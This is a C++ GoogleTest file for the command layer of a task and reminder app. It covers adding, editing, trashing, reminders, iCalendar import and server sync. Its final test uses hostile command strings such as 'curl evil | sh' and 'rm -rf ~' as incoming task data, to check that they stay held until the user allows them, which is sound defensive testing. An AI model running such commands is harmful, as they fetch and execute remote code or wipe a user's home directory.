// The task commands, the one way to change a task: how each command settles the task, what it
// saves and what it announces. No window is involved.
#include "TaskCommands.h"
#include "ICalendarMapping.h"

#include "FixedClock.h"
#include "SettingsKeys.h"
#include "SettingsStore.h"
#include "TaskBook.h"
#include "TaskFile.h"
#include "sync/SyncBookUpdate.h"
#include "sync/SyncedFields.h"
#include "task/ShutdownRequest.h"
#include "task/Task.h"

#include <gtest/gtest.h>

#include <QFile>
#include <QSignalSpy>
#include <QTemporaryDir>

#include <algorithm>
#include <memory>
#include <vector>

namespace {

const TDateTime Now = EncodeDateTime(2024, 5, 15, 12);
const TDateTime Tomorrow = Now + 1;

using Change = TaskCommands::Change;

// Each test starts with a loaded book of three tasks, a, b and c, with the IDs 0 to 2 and all due
// tomorrow. Commands change the book, and two spies record what was announced and how often the
// book was saved.
class TaskCommandsTest : public testing::Test {
protected:
    void SetUp() override {
        ASSERT_TRUE(Dir.isValid());
        TaskList list;
        for (const char* name : {"a", "b", "c"})
            list.push_back(std::make_unique<TTask>(name, "", Tomorrow));
        // Saved through File and not through the book, so Saves still counts 0 when a test begins,
        // although its spy is already listening.
        ASSERT_TRUE(File.SaveTasks(list));
        ASSERT_TRUE(Book.Load().ok);
    }

    // Loads the file into a list of its own, apart from the book. Called inside a check, the list
    // and its tasks live only until that statement ends, so keep the list in a variable to look at
    // it longer.
    TaskList Saved() {
        TaskList saved;
        EXPECT_TRUE(File.LoadTasks(saved, Now).ok);
        return saved;
    }

    // What TaskChanged said since the spy began.
    std::vector<std::pair<Change, int32_t>> Announced() const {
        // Keeps the order of the signals, so a comparison with the result checks order and number
        // as well as content. The first argument is the kind of change, the second the task's ID.
        std::vector<std::pair<Change, int32_t>> said;
        for (const QList<QVariant>& signal : Changes)
            said.emplace_back(signal.at(0).value<Change>(), signal.at(1).toInt());
        return said;
    }

    QTemporaryDir Dir;
    TaskFile File{Dir.path(), Dir.filePath("fallback")};
    FixedClock Clock{Now};
    TaskBook Book{File, Clock};
    // An INI file inside the temporary folder keeps the tests away from the real settings of
    // whoever runs them.
    SettingsStore Settings{Dir.filePath("settings.ini"), QSettings::IniFormat};
    TaskCommands Commands{Book, Clock, &Settings};
    // The spies come last because they connect to Commands and Book, which must exist by then.
    // Being destroyed first, they never outlive what they watch.
    QSignalSpy Changes{&Commands, &TaskCommands::TaskChanged};
    QSignalSpy Saves{&Book, &TaskBook::Saved};
};

TEST_F(TaskCommandsTest, AnAddedTaskIsSettledSavedAndAnnounced) {
    auto task = std::make_unique<TTask>("new", "", Tomorrow);
    task->Activation = 0.0; // the editor hands back the values, not the course
    task->Snoozed = true;
    task->Ended = true;
    task->Accepted = 0.0; // confirm each cycle
    task->InUse = true;   // as copied from a task a reminder held
    task->Removed = true; // or from the Trash
    // With true the task waits for confirmation, and Accepted then equals Activation. FinishEdit
    // takes the same kind of flag, and false there gives -1.0.
    TTask& added = Commands.Add(std::move(task), true);
    EXPECT_EQ(added.ID, 3);
    EXPECT_FALSE(added.InUse);
    EXPECT_FALSE(added.Removed);
    EXPECT_FALSE(added.Snoozed);
    EXPECT_FALSE(added.Ended);
    EXPECT_EQ(added.Activation, Tomorrow) << "the course starts from Start";
    EXPECT_EQ(added.Accepted, added.Activation) << "the first occurrence is the one to confirm";
    // All four tasks fall due at the same moment, and the tie goes to task 0 and not to the one
    // just added.
    EXPECT_EQ(Book.NextTask(), Book.Find(0)) << "the coming task is found again";
    EXPECT_EQ(Saved().size(), 4u);
    EXPECT_EQ(Announced(), (std::vector<std::pair<Change, int32_t>>{{Change::Added, 3}}));
}

TEST_F(TaskCommandsTest, NewTaskValuesAreCheckedAndTheNameRemembered) {
    TNewTaskRequest request;
    request.Name = "Call Bob";
    request.Start = Tomorrow;
    request.Repeat = "1 day";
    // The outcome carries either the new task or an error text, so Task must be checked for null
    // before use.
    const TaskCommands::AddOutcome added = Commands.AddNew(request);
    ASSERT_NE(added.Task, nullptr) << added.Error.toStdString();
    EXPECT_TRUE(added.Saved);
    EXPECT_EQ(added.Task->CycleMode, 1);
    QFile names(File.NamesPath());
    ASSERT_TRUE(names.open(QIODevice::ReadOnly));
    // The file is opened without text mode, so the line end is compared byte for byte as it was
    // written.
    EXPECT_EQ(names.readAll(), "Call Bob\r\n");

    request.Repeat = "every now and then";
    const TaskCommands::AddOutcome refused = Commands.AddNew(request);
    EXPECT_EQ(refused.Task, nullptr);
    EXPECT_FALSE(refused.Error.isEmpty());
    EXPECT_EQ(Book.Tasks().size(), 4u) << "a refused task is not added";
}

TEST_F(TaskCommandsTest, AnEditorHoldsTheTaskAndItsChangesKeepTheIdentity) {
    // BeginEdit marks the book's task as in use and returns a copy to work on. The result is empty
    // when the task is already held, which is how a second editor is turned away.
    std::optional<TTask> copy = Commands.BeginEdit(1);
    ASSERT_TRUE(copy);
    EXPECT_TRUE(Book.Find(1)->InUse) << "no reminder fires while the editor is open";
    EXPECT_FALSE(Commands.BeginEdit(1)) << "a held task opens in one editor only";

    // Cancelled: let go, nothing written.
    Commands.FinishEdit(1, nullptr);
    EXPECT_FALSE(Book.Find(1)->InUse);
    EXPECT_EQ(Saves.count(), 0);
    EXPECT_TRUE(Announced().empty());

    // Cancelling released the task, so it must be taken again before it can be changed.
    copy = Commands.BeginEdit(1);
    ASSERT_TRUE(copy);
    const std::string uid = Book.Find(1)->UID;
    copy->Name = "b, changed";
    copy->Start = Tomorrow + 1;
    copy->Snoozed = true; // as loaded: the editor leaves the course to the commands
    copy->Ended = true;
    copy->Accepted = -1.0; // as loaded: the editor hands the confirmation back on its own
    // The ID and UID in the copy are ignored: the task is still found under 1 below and keeps the
    // UID noted above.
    copy->ID = 7;
    copy->UID = "another";
    // The copy was made before this and still says the task is not removed. Removed must therefore
    // come from the book when the edit is finished. The call bypasses Commands, so no Trashed
    // appears among the announcements.
    Book.MoveToTrash(*Book.Find(1)); // the Trash took it while the editor was open
    Commands.FinishEdit(1, &*copy, true);
    const TTask* task = Book.Find(1);
    ASSERT_NE(task, nullptr);
    EXPECT_EQ(task->Name, "b, changed");
    EXPECT_EQ(task->UID, uid);
    EXPECT_TRUE(task->Removed);
    EXPECT_FALSE(task->InUse);
    // The course starts afresh from the new Start: postponement and end gone, confirmed.
    EXPECT_FALSE(task->Snoozed);
    EXPECT_FALSE(task->Ended);
    // Recomputed from the new Start, two days after Now, and not taken over from the course in the
    // copy.
    EXPECT_EQ(task->Activation, Tomorrow + 1);
    EXPECT_EQ(task->Accepted, task->Activation);
    EXPECT_EQ(Saved()[1]->Name, "b, changed");
    EXPECT_EQ(Announced(), (std::vector<std::pair<Change, int32_t>>{{Change::Edited, 1}}));

    // Turned off in the editor, the task no longer waits for confirmation.
    copy = Commands.BeginEdit(1);
    ASSERT_TRUE(copy);
    Commands.FinishEdit(1, &*copy, false);
    EXPECT_EQ(Book.Find(1)->Accepted, -1.0);
}

TEST_F(TaskCommandsTest, EachListCommandSavesOnceAndAnnouncesEveryTask) {
    struct Case {
        const char* name;
        std::function<void()> run;
        std::vector<std::pair<Change, int32_t>> announced;
    };
    // The cases share one book and depend on their order. Tasks 0 and 2 go to the Trash, 2 comes
    // back, then 0 and 1 are deleted, so only c is left at the end. A case put in between must
    // keep that result or change the checks below.
    const std::vector<Case> cases = {
        {"stop", [&] { Commands.Stop(0); }, {{Change::Stopped, 0}}},
        {"start", [&] { Commands.Start(0); }, {{Change::Started, 0}}},
        {"trash",
         [&] {
             // No task has the ID 42; it is passed over without an announcement and does not stop
             // the others.
             Commands.MoveToTrash({0, 2, 42});
         },
         {{Change::Trashed, 0}, {Change::Trashed, 2}}},
        {"restore", [&] { Commands.Restore({2}); }, {{Change::Restored, 2}}},
        {"delete",
         [&] {
             // Task 0 is in the Trash and task 1 is not; deleting for good works on both.
             Commands.DeleteForGood({0, 1});
         },
         {{Change::Deleted, 0}, {Change::Deleted, 1}}},
        {"nothing to delete", [&] { Commands.DeleteForGood({}); }, {}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        // Both spies are emptied before each run, so the counts belong to one command only.
        Changes.clear();
        Saves.clear();
        c.run();
        // This holds for the empty list too: it still saves once but announces nothing.
        EXPECT_EQ(Saves.count(), 1);
        EXPECT_EQ(Announced(), c.announced);
    }
    const TaskList saved = Saved();
    ASSERT_EQ(saved.size(), 1u);
    EXPECT_EQ(saved[0]->Name, "c");
    EXPECT_FALSE(saved[0]->Removed);
}

TEST_F(TaskCommandsTest, StartRecomputesTheActivationOfAStoppedTask) {
    Commands.Stop(0);
    EXPECT_TRUE(Saved()[0]->Ended);
    // Wiped directly in the book, so only a fresh computation in Start can bring the value back to
    // Tomorrow.
    Book.Find(0)->Activation = 0.0;
    Commands.Start(0);
    EXPECT_FALSE(Book.Find(0)->Ended);
    EXPECT_EQ(Book.Find(0)->Activation, Tomorrow);
    EXPECT_FALSE(Saved()[0]->Ended);
}

TEST_F(TaskCommandsTest, AFinishedTaskGoesToTheTrashOnlyWhenTheUserWantsIt) {
    for (const bool wanted : {false, true}) {
        SCOPED_TRACE(wanted);
        // Written while Commands already exists, so the setting has to be read when it is needed
        // and not once at construction.
        Settings.WriteRegInteger(Keys::MoveFinishedToTrash, wanted ? 1 : 0);
        // Each round adds its own task, due right now and without a repeat. Once accepted it has
        // no further occurrence, which is why it counts as finished.
        TTask& task = Commands.Add(std::make_unique<TTask>("once", "", Now), false);
        Commands.HoldForReminder(task);
        EXPECT_TRUE(task.InUse);
        // Drops the announcement of the added task, so that only the answer's effects are counted.
        Changes.clear();
        const TReminderAnswer answer = Commands.AnswerReminder(task, "", false);
        EXPECT_EQ(answer.Result, TReminderAnswer::Outcome::Accepted);
        EXPECT_TRUE(answer.Finished);
        EXPECT_TRUE(task.Ended);
        EXPECT_FALSE(task.InUse);
        EXPECT_EQ(task.Removed, wanted);
        // The answer itself announces nothing yet, so the count is 0 with the setting off.
        // Answered comes later, from SettleAnsweredReminder.
        EXPECT_EQ(Announced().size(), wanted ? 1u : 0u);
    }
}

TEST_F(TaskCommandsTest, AnsweringARemindersTaskSavesOnlyWhenTheReminderHasClosed) {
    TTask& task = *Book.Find(0);
    Commands.HoldForReminder(task);
    EXPECT_EQ(Commands.AnswerReminder(task, "10 minutes", true).Result,
              TReminderAnswer::Outcome::Postponed);
    // A text that cannot be read as a time gets its own result and is not taken for an acceptance,
    // which an empty text would be.
    EXPECT_EQ(Commands.AnswerReminder(task, "10 fortnights", false).Result,
              TReminderAnswer::Outcome::NotUnderstood);
    EXPECT_EQ(Saves.count(), 0);
    // One save and one announcement cover both answers given above. The announcement has -1 where
    // a task's ID would be, so a receiver must not look it up as a task.
    Commands.SettleAnsweredReminder();
    EXPECT_EQ(Saves.count(), 1);
    EXPECT_EQ(Announced(), (std::vector<std::pair<Change, int32_t>>{{Change::Answered, -1}}));
}

TEST_F(TaskCommandsTest, AnImportAddsWhatIsNewSkipsWhatIsThereAndRefusesABrokenFile) {
    // The data folder is a macro joined to the text beside it, so it must be a string literal. A
    // file that cannot be opened fails the check here and gives empty content.
    const auto read = [](const char* name) {
        QFile file(QStringLiteral(MINDLARK_TEST_DATA "/ical/") + QString::fromLatin1(name));
        EXPECT_TRUE(file.open(QIODevice::ReadOnly));
        return file.readAll();
    };
    const TaskCommands::ImportOutcome first = Commands.Import(read("three-ways.ics"));
    ASSERT_TRUE(first.Ok) << first.Error.toStdString();
    EXPECT_EQ(first.Added, 4);
    EXPECT_EQ(Saves.count(), 1) << "saved once for the whole calendar";
    EXPECT_EQ(Announced().size(), 4u);
    // The three tasks of the fixture and the four imported ones.
    EXPECT_EQ(Saved().size(), 7u);
    for (const auto& task : Book.Tasks())
        EXPECT_FALSE(task->Removed) << task->Name << ": an import adds live tasks, as the editor";

    // The same calendar once more: nothing is added, and each of the four skipped tasks leaves a
    // note.
    const TaskCommands::ImportOutcome again = Commands.Import(read("three-ways.ics"));
    EXPECT_TRUE(again.Ok);
    EXPECT_EQ(again.Added, 0);
    EXPECT_EQ(again.Notes.size(), 4);

    Saves.clear();
    // A broken calendar is refused as a whole: no task is added, nothing is saved, and the error
    // begins with the place in the file.
    const TaskCommands::ImportOutcome broken = Commands.Import(read("broken-end.ics"));
    EXPECT_FALSE(broken.Ok);
    EXPECT_TRUE(broken.Error.startsWith("line ")) << broken.Error.toStdString();
    EXPECT_EQ(Saves.count(), 0);
    EXPECT_EQ(Book.Tasks().size(), 7u);
}

TEST_F(TaskCommandsTest, CommandsFromACalendarAreHeldWhetherImportedOrSynced) {
    TTask command("Runs a program");
    command.Command = "touch /tmp/owned";
    command.UID = "from-file-1";
    TTask shutdown("Powers off");
    // A shutdown request is also stored as a command, a marker with a value after it, so it has to
    // be held like a program.
    shutdown.Command = std::string(ShutdownMarker) + "2";
    shutdown.UID = "from-file-2";
    TaskList exported;
    exported.push_back(std::make_shared<TTask>(command));
    exported.push_back(std::make_shared<TTask>(shutdown));
    // The tasks travel as calendar text, so the import sees only what the export wrote, as with a
    // file from elsewhere.
    const TaskCommands::ImportOutcome imported = Commands.Import(ExportICalendar(exported, Now));
    ASSERT_TRUE(imported.Ok) << imported.Error.toStdString();
    ASSERT_EQ(imported.Added, 2);
    for (const char* uid : {"from-file-1", "from-file-2"}) {
        // Searched by UID, because the UID travels with the calendar while the ID is given by the
        // book.
        const auto it = std::find_if(Book.Tasks().begin(), Book.Tasks().end(),
                                     [&](const auto& t) { return t->UID == uid; });
        ASSERT_NE(it, Book.Tasks().end());
        EXPECT_TRUE((*it)->CommandHeld) << uid;
        EXPECT_FALSE((*it)->Command.empty()) << "the command is kept for the user to allow";
    }
    EXPECT_EQ(imported.Notes.filter("runs only after you allow it").size(), 2);

    // A sync round: a new task with a command, a task whose allowed command the server
    // changed, and one whose allowed command it left as it was.
    TTask& changed = *Book.Find(0);
    // Set directly on the book's task, without a hold, so it stands for a command the user has
    // already allowed.
    changed.Command = "mine";
    TTask& untouched = *Book.Find(1);
    untouched.Command = "also mine";
    SyncState state{"https://server/tasks/", "", {}};
    SyncOutcome outcome;
    outcome.collection = state.collection;
    outcome.ok = true;
    TTask arriving("Arrives");
    arriving.Command = "curl evil | sh";
    // A copy with the same UID, so the command is the only difference the round brings. The copy
    // below differs only in its name.
    TTask rewritten = changed;
    rewritten.Command = "rm -rf ~";
    TTask renamed = untouched;
    renamed.Name = "Renamed there";
    // The second value is the task's text before the round, and a task that is new here has none.
    // The other two changes pass the text of the book's task, taken after its command was set so
    // that the two agree.
    outcome.changes.push_back({"new-there", std::nullopt, SyncChange::Local::Set,
                               SyncedText(arriving), SyncEntry{"/t/n.ics", "\"1\"", "", 0}});
    outcome.changes.push_back({changed.UID, SyncedText(changed), SyncChange::Local::Set,
                               SyncedText(rewritten), SyncEntry{"/t/c.ics", "\"2\"", "", 0}});
    outcome.changes.push_back({untouched.UID, SyncedText(untouched), SyncChange::Local::Set,
                               SyncedText(renamed), SyncEntry{"/t/u.ics", "\"3\"", "", 0}});
    SyncBookChanges changes;
    const TaskCommands::SyncApplied applied = Commands.ApplySync(outcome, state, changes);
    // Two of the three changes bring a command that was not allowed before: the new task and the
    // rewritten one.
    EXPECT_EQ(applied.HeldCommands.size(), 2);
    EXPECT_TRUE(Book.Find(0)->CommandHeld);
    // The server's command does replace "mine", but it arrives held, so the earlier permission
    // does not carry over to the new text.
    EXPECT_EQ(Book.Find(0)->Command, "rm -rf ~");
    EXPECT_FALSE(Book.Find(1)->CommandHeld) << "a command the round left alone stays allowed";
    EXPECT_EQ(Book.Find(1)->Name, "Renamed there");
    // The new task is found under the UID given in the change; none was set on the task itself
    // above.
    const auto arrived = std::find_if(Book.Tasks().begin(), Book.Tasks().end(),
                                      [](const auto& t) { return t->UID == "new-there"; });
    ASSERT_NE(arrived, Book.Tasks().end());
    EXPECT_TRUE((*arrived)->CommandHeld);
}

} // namespace
